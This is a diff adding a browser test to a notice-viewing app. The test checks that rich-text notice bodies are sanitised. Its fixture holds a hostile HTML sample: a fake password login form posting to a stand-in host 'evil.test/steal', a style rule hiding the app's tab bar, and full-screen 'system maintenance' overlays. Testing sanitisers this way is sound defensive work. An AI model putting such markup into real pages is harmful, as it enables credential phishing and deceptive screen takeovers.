@@ -115,6 +115,34 @@ test('a link inside a body opens outside the client, which stays on the notice',
   expect(page.url()).not.toBe(href);
 });
 
+test('a body that would ask for input, restyle the app or pin itself over it shows only its words', async ({ page }) => {
+  // The service's own reply, with the body a careless or hostile editor might publish.
+  const hostile =
+    '<form action="https://evil.test/steal"><label>密码</label><input type="password" name="p"><button>登录</button></form>' +
+    '<style>.van-tabbar{display:none}</style>' +
+    '<div data-pinned style="position: fixed; inset: 0; z-index: 9999; background: white; color: red">系统维护中</div>' +
+    '<p data-sticky style="position:-webkit-sticky;position:sticky;top:0">置顶</p>';
+  await page.route('**/api/info/infoNotice/listNoticeById', async (route) => {
+    const response = await route.fetch();
+    const body = (await response.json()) as { data: Notice };
+    await route.fulfill({ response, json: { ...body, data: { ...body.data, noticeContent: hostile } } });
+  });
+  await openTile(page, '通知公告');
+  await topScreen(page).locator('.notice-row').first().click();
+  const body = topScreen(page).getByTestId('rich-text');
+  await expect(body).toContainText('系统维护中');
+  await expect(body.locator('form, input, button, label, style')).toHaveCount(0);
+  expect(await body.innerText()).toContain('密码');
+  for (const marked of ['[data-pinned]', '[data-sticky]']) {
+    expect(await body.locator(marked).evaluate((el) => getComputedStyle(el).position)).toBe('static');
+  }
+  await expect(body.locator('[data-pinned]')).toHaveCSS('color', 'rgb(255, 0, 0)');
+  // The app's own tab bar keeps its look, and the window's back still answers.
+  expect(await page.evaluate(() => [...document.querySelectorAll('.van-tabbar')].map((bar) => getComputedStyle(bar).display))).not.toContain('none');
+  await topScreen(page).getByTestId('nav-back').click();
+  await expect(topScreen(page)).toHaveAttribute('data-screen', 'page/notice/notice2');
+});
+
 test('招聘信息 lists the recruitment notices; one is looked up by its id', async ({ page }) => {
   const list = await dataOf<Recruitment[]>(page.request, '/info/infoNotice/lists');
   expect(list.length).toBeGreaterThan(1);
